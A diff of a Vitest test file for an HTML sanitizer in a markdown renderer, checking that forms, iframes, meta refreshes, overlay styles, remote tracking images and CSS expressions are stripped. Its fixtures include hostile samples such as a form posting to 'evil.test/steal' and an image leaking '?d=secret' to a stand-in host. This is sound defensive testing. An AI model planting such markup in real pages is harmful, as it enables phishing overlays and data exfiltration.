@@ -1,7 +1,16 @@
 import katex from "katex";
 import { describe, expect, it } from "vitest";
 
-import { sanitize } from "./sanitize";
+import { highlightCodeBlocks } from "./highlight";
+import { makeNativePipeline } from "./marked-context";
+import { isLocalAddress, sanitize, sanitizeSource } from "./sanitize";
+import { filterStyle } from "./style-filter";
+
+function parse(html: string) {
+  const root = document.createElement("div");
+  root.innerHTML = html;
+  return root;
+}
 
 describe("sanitize", () => {
   it("keeps rel but drops target and javascript: links", () => {
@@ -30,5 +39,130 @@ describe("sanitize", () => {
 
   it("keeps MathML", () => {
     expect(sanitize(katex.renderToString("x^2"))).toContain("<math");
+  });
+
+  // Each element that could draw a control, load a page or plugin, or re-point the page's addresses.
+  it.each([
+    ["form", '<form action="https://evil.test/steal"><p>keep</p></form>', "form"],
+    ["input", '<input type="password" name="pw"><p>keep</p>', "input"],
+    ["button", "<button>Sign in</button><p>keep</p>", "button"],
+    ["select", "<select><option>a</option></select><p>keep</p>", "select, option"],
+    ["textarea", "<textarea>type here</textarea><p>keep</p>", "textarea"],
+    ["iframe", '<iframe src="https://evil.test/"></iframe><p>keep</p>', "iframe"],
+    ["object", '<object data="https://evil.test/x.swf"></object><p>keep</p>', "object"],
+    ["embed", '<embed src="https://evil.test/x.swf"><p>keep</p>', "embed"],
+    ["link", '<link rel="stylesheet" href="https://evil.test/x.css"><p>keep</p>', "link"],
+    ["meta", '<meta http-equiv="refresh" content="0;url=https://evil.test/"><p>keep</p>', "meta"],
+    ["base", '<base href="https://evil.test/"><p>keep</p>', "base"],
+    ["dialog", "<dialog open>Session expired</dialog><p>keep</p>", "dialog"],
+    ["svg use", '<svg><use href="https://evil.test/s.svg#a"></use></svg><p>keep</p>', "use"],
+  ])("removes %s", (_name, html, selector) => {
+    const root = parse(sanitize(html));
+    expect(root.querySelector(selector)).toBeNull();
+    expect(root.textContent).toContain("keep");
+  });
+
+  // Attributes that could lay an element over the window or borrow the app's own styles.
+  it.each([
+    ["a style that overlays", '<div style="position:fixed;inset:0;z-index:9999">Session expired</div>', "style"],
+    ["a style that sizes", '<div style="width:100vw;height:100vh">x</div>', "style"],
+    ["a layout class of the app", '<div class="fixed inset-0 z-50">x</div>', "class"],
+    ["a component hook of the app", '<div data-component="dialog-overlay">x</div>', "data-component"],
+    ["a popover", "<div popover>x</div>", "popover"],
+    ["a background image", '<table background="https://evil.test/p.png"><tr><td>x</td></tr></table>', "background"],
+    ["a source set", '<img src="pic.png" srcset="https://evil.test/p.png 2x">', "srcset"],
+  ])("drops %s", (_name, html, attribute) => {
+    const root = parse(sanitize(html));
+    expect(root.querySelector(`[${attribute}]`)).toBeNull();
+  });
+
+  it.each([
+    ["https://evil.test/pixel.png", false],
+    ["http://127.0.0.1:9/track?d=secret", false],
+    ["//evil.test/x.png", true], // resolves against the app's own scheme, which no remote host serves
+    ["ftp://evil.test/x.png", false],
+    ["ht\ttps://evil.test/x.png", false],
+    ["file:///home/me/project/plot.png", true],
+    ["data:image/png;base64,iVBORw0KGgo=", true],
+    ["blob:velmor-app://localhost/0f2c", true],
+    ["images/plot.png", true],
+    ["../plot.png", true],
+  ])("treats %s as local: %s", (address, local) => {
+    expect(isLocalAddress(address)).toBe(local);
+  });
+
+  it("shows a remote image as a link with its address instead of fetching it", () => {
+    const root = parse(sanitize('<p><img src="https://evil.test/pixel.png?d=secret" alt="chart"></p>'));
+    expect(root.querySelector("img")).toBeNull();
+    const link = root.querySelector("a.remote-image.external-link");
+    expect(link?.getAttribute("href")).toBe("https://evil.test/pixel.png?d=secret");
+    expect(link?.textContent).toBe("chart (https://evil.test/pixel.png?d=secret)");
+  });
+
+  it.each([
+    ["a project file", "file:///home/me/project/plot.png"],
+    ["a data address", "data:image/png;base64,iVBORw0KGgo="],
+    ["a relative path", "plot.png"],
+  ])("still shows %s as an image", (_name, address) => {
+    const root = parse(sanitize(`<img src="${address}" alt="plot">`));
+    expect(root.querySelector("img")?.getAttribute("src")).toBe(address);
+  });
+
+  it("keeps task lists as marks, tables with their alignment and links", () => {
+    const html = sanitize(
+      '<ul><li><input type="checkbox" checked="" disabled="" /> done</li><li><input type="checkbox" disabled="" /> open</li></ul>' +
+        '<table><thead><tr><th align="left">a</th></tr></thead><tbody><tr><td align="right">1</td></tr></tbody></table>' +
+        '<p><a href="https://x.y" class="external-link" rel="noopener noreferrer">site</a></p>',
+    );
+    const root = parse(html);
+    expect([...root.querySelectorAll("li")].map((item) => item.textContent)).toEqual(["☑ done", "☐ open"]);
+    expect(root.querySelector("input")).toBeNull();
+    expect(root.querySelector("td")?.getAttribute("align")).toBe("right");
+    expect(root.querySelector("a.external-link")?.getAttribute("href")).toBe("https://x.y");
+  });
+
+  it("keeps KaTeX's own styles and classes but not a forged formula in the converter's HTML", () => {
+    const forged = '<span class="katex"><span style="position:fixed;top:0">x</span></span>';
+    const html = sanitize(sanitizeSource(forged) + katex.renderToString("\\frac{a}{b}", { throwOnError: false }));
+    const root = parse(html);
+    expect(root.querySelectorAll(".katex")).toHaveLength(1);
+    expect(root.querySelector('[style*="fixed"]')).toBeNull();
+    expect(root.querySelector(".katex .vlist")?.getAttribute("style")).toMatch(/^height:/);
+  });
+
+  it("keeps the highlighter's colours in a code block", async () => {
+    const html = sanitize(await highlightCodeBlocks('<pre><code class="language-ts">const a = 1;\n</code></pre>'));
+    const root = parse(html);
+    expect(root.querySelector("pre.shiki")).not.toBeNull();
+    expect(root.querySelector("pre.shiki span[style*='color:var(--syntax-']")).not.toBeNull();
+  });
+
+  it("the native pipeline typesets math and highlights code after cleaning the converter's HTML", async () => {
+    const native = async () =>
+      '<div style="position:fixed;inset:0">cover</div><p>$x^2$</p><pre><code class="language-ts">let a = 1;\n</code></pre>';
+    const root = parse(sanitize(await makeNativePipeline(native)("ignored")));
+    expect(root.querySelector('[style*="fixed"]')).toBeNull();
+    expect(root.textContent).toContain("cover");
+    expect(root.querySelector(".katex")).not.toBeNull();
+    expect(root.querySelector("pre.shiki span[style]")).not.toBeNull();
+  });
+});
+
+describe("filterStyle", () => {
+  it.each([
+    ["height:1.2em;vertical-align:-0.25em", "height:1.2em;vertical-align:-0.25em"],
+    ["top:-3.063em;margin-right:0.05em", "top:-3.063em;margin-right:0.05em"],
+    ["color:var(--syntax-keyword);font-style:italic", "color:var(--syntax-keyword);font-style:italic"],
+    ["background-color:transparent;color:#ff0000", "background-color:transparent;color:#ff0000"],
+    ["position:relative;top:-0.5em", "position:relative;top:-0.5em"],
+    ["position:fixed;inset:0", ""],
+    ["position:absolute;z-index:99", ""],
+    ["width:100vw;height:100px", ""],
+    ["margin-right:-500em", ""],
+    ["background-image:url(https://evil.test/p.png)", ""],
+    ["color:red;transform:scale(40)", "color:red"],
+    ["color:expression(alert(1))", ""],
+  ])("%s keeps %j", (style, kept) => {
+    expect(filterStyle(style)).toBe(kept);
   });
 });
